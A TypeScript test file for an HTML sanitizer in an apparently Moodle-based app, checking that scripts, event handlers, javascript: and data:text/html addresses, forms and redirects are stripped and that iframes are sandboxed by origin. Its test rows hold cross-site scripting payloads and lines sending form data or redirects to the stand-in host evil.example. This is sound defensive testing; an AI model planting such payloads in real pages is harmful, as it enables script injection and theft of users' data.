/*
 * Passes markup through the sanitizer, parses the result again and checks what is left in the
 * tree. The first group tests `sanitizeHtml` alone: what could run is dropped, ordinary content
 * stays, and frames keep or lose their address and get a sandbox according to their origin. The
 * second goes through `prepareContent`, where the rewriting comes first, with a small `links`
 * object in place of `UrlProvider`. Several addresses are built from the configuration, so those
 * cases follow a change of deployment.
 */
import { appConfig } from '../app/config/app-config';
import { deployment } from '../app/config/deployment';
import { prepareContent, sanitizeHtml } from './sanitize';
import type { SiteLinks } from './rewrite';

const root = appConfig.moodle_root;
const links: SiteLinks = {
  // Under the root, `/pluginfile.php/1/a.png` becomes `/tokenpluginfile.php/k3y/1/a.png`.
  getFileURL: (url) =>
    url.startsWith(root + '/pluginfile.php/')
      ? url.replace('/pluginfile.php/', '/tokenpluginfile.php/k3y/')
      : url,
};

function shown(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = sanitizeHtml(html);
  return box;
}

/** Everything in the markup that could run or leave: handlers, script addresses, scripts, srcdoc, forms. */
function runnable(box: HTMLElement): string[] {
  // One entry for each finding, such as `img[onerror]`, so a failing test names what was left.
  const found: string[] = [];
  for (const el of box.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'form', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) found.push(tag);
    for (const attr of el.attributes) {
      if (attr.name.startsWith('on') || attr.name === 'srcdoc' || attr.name === 'formaction')
        found.push(`${tag}[${attr.name}]`);
      // The parser has decoded entities by now, so `jav&#x61;script:` is tested as `javascript:`.
      // Leading blanks and letter case are allowed for, as a browser ignores both in a scheme.
      if (/^\s*(javascript|vbscript|data:text\/html)/i.test(attr.value))
        found.push(`${tag}[${attr.name}]=${attr.value}`);
    }
  }
  return found;
}

describe('sanitizeHtml', () => {
  // The rows do not tell whether the whole element goes or just the attribute: either leaves
  // `runnable` empty. A `button`, for one, may stay without its `formaction`.
  it.each([
    ['an image with an error handler', '<img src="x" onerror="alert(1)">'],
    ['a script link', '<a href="javascript:alert(1)">x</a>'],
    ['a script link in other letters', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
    ['an encoded script link', '<a href="jav&#x61;script:alert(1)">x</a>'],
    ['an SVG with a load handler', '<svg onload="alert(1)"><circle r="2"></circle></svg>'],
    ['an SVG link to a script', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a frame with a script address', '<iframe src="javascript:alert(1)"></iframe>'],
    ['a frame of an HTML data address', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
    ['a script', '<p>a</p><script>alert(1)</script>'],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="p"><button>ok</button></form>',
    ],
    ['a button posting elsewhere', '<button formaction="https://evil.example/">x</button>'],
    [
      'a plug-in object',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
    ],
    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
    ['a details toggle handler', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
    ['a math link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ])('drops what could run: %s', (_case, html) => {
    expect(runnable(shown(html))).toEqual([]);
  });

  it('keeps text, style attributes, pictures, tables and embedded media; drops style sheets', () => {
    const box = shown(
      '<style>.x{color:red}</style><p class="x" style="font-weight:bold">Hola</p><table><tbody><tr><td>1</td></tr></tbody></table>' +
        '<img src="https://cdn.example/a.png" alt="a"><video controls><source src="https://cdn.example/v.mp4" type="video/mp4"></video><audio controls src="https://cdn.example/a.mp3"></audio>',
    );
    // A style sheet of the page would style the whole app.
    expect(box.querySelector('style')).toBeNull();
    // If the element went but its text stayed, the rules would show as words on the screen.
    expect(box.textContent).not.toContain('color:red');
    expect(box.querySelector('p')?.getAttribute('style')).toBe('font-weight:bold');
    expect(box.querySelector('td')?.textContent).toBe('1');
    expect(box.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/a.png');
    expect(box.querySelector('video source')?.getAttribute('src')).toBe('https://cdn.example/v.mp4');
    expect(box.querySelector('audio')).not.toBeNull();
  });

  it('keeps frames of other sites, sandboxed so that they cannot move the app', () => {
    const frame = shown(
      '<iframe src="https://player.vimeo.com/video/1?autoplay=0" width="640" frameborder="0" allow="autoplay; fullscreen" allowfullscreen></iframe>',
    ).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe('https://player.vimeo.com/video/1?autoplay=0');
    expect(frame.getAttribute('allowfullscreen')).not.toBeNull();
    expect(frame.getAttribute('allow')).toBe('autoplay; fullscreen');
    // Top navigation and pop-ups are not in the list, so the frame can do neither.
    // `allow-same-origin` leaves the player its own origin, which cannot be the app's:
    // `frameAllowed` refuses such an address.
    expect(frame.getAttribute('sandbox')).toBe(
      'allow-scripts allow-same-origin allow-presentation allow-forms',
    );
  });

  it.each([
    ['a file of the site', `${root}/pluginfile.php/1/mod_page/content/1/juego.html`],
    ['a page of the public root', `${appConfig.public_origin}/player/x.html`],
  ])('frames %s with an opaque origin and no pop-ups', (_case, src) => {
    // The markup's own `sandbox` asks for its origin and pop-ups. It is removed as a forbidden
    // attribute, and the hook then writes the one for the site.
    const frame = shown(
      `<iframe src="${src}" sandbox="allow-scripts allow-same-origin allow-popups"></iframe>`,
    ).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe(src);
    // Without `allow-same-origin` the browser gives the page an opaque origin. The choice goes by
    // origin alone, so a page outside the Moodle path gets this sandbox too.
    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-presentation allow-forms');
  });

  // A host below the content origin is recognised by its ending, a dot and the origin's name;
  // packages told apart by port are matched through `PORT_TEMPLATES`. The iOS address fails on its
  // scheme already, being neither http nor https.
  it.each([
    ['the content origin', `${deployment.contentOrigin}/index.html`],
    [
      'a package host below it',
      `${new URL(deployment.contentOrigin).protocol}//p1.${new URL(deployment.contentOrigin).host}/res/index.html`,
    ],
    ['the iOS content scheme', 'vandora-content://localhost/index.html'],
    ['the Android content origin', 'https://localhost:8101/index.html'],
    ['an Android package port', 'https://localhost:8102/index.html'],
    ['the last Android package port', 'https://localhost:8999/device-files/data/scorm/k_1/a.html'],
  ])('never frames where packages play: %s', (_case, src) => {
    // The frame element stays in the markup; just its address is removed.
    expect(shown(`<iframe src="${src}"></iframe>`).querySelector('iframe')!.getAttribute('src')).toBeNull();
  });

  // A relative address cannot be parsed without a base, so `frameAllowed` refuses it before
  // comparing origins; the absolute one is refused because its origin equals the window's.
  it.each([
    ['a relative address', '<iframe src="/device-files/data/content/x.html"></iframe>'],
    ['the app itself', `<iframe src="${window.location.origin}/"></iframe>`],
    [
      'a site-given sandbox is replaced',
      '<iframe src="/" sandbox="allow-scripts allow-same-origin allow-top-navigation"></iframe>',
    ],
  ])("never frames the app's own origin: %s", (_case, html) => {
    const frame = shown(html).querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBeNull();
    // The hook writes a sandbox even when it has just removed the address.
    expect(frame.getAttribute('sandbox')).not.toContain('top-navigation');
  });

  it('drops a link target so that taps stay with the app', () => {
    const link = shown('<a href="https://moodle.org/" target="_top">m</a>').querySelector('a')!;
    expect(link.getAttribute('target')).toBeNull();
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });
});

describe('prepareContent', () => {
  it('sanitizes after the rewriting: the iSpring frame stays, its script goes', () => {
    const html = `<script src="${root}/pluginfile.php/1/ispring/content.abc.embed.js"></script><img src="x" onerror="alert(1)">`;
    const box = document.createElement('div');
    // With the order reversed, the script would be gone before the rewriting could build a frame
    // from it. `page` is the variant that has this step.
    box.innerHTML = prepareContent(html, 'page', links);
    expect(box.querySelector('script')).toBeNull();
    // No `k3y` here, though the address starts like those `links` converts: the iSpring step does
    // not ask `links`, so the frame's scripts find no key in their own address.
    expect(box.querySelector('iframe')?.getAttribute('src')).toBe(
      `${root}/pluginfile.php/1/ispring/view/abc/embedded?from=embed`,
    );
    expect(runnable(box)).toEqual([]);
  });

  it.each(['page', 'book', 'forum', 'certificate'] as const)(
    '%s variant: a link to another host that names the site is left as it is',
    (variant) => {
      // The root stands in the query, not at the start, and a link is not among the media
      // attributes, so the rewriting passes the address by.
      const box = document.createElement('div');
      box.innerHTML = prepareContent(
        `<a href="https://elsewhere.example/?u=${root}/x">x</a>`,
        variant,
        links,
      );
      expect(box.querySelector('a')?.getAttribute('href')).toBe(`https://elsewhere.example/?u=${root}/x`);
    },
  );
});
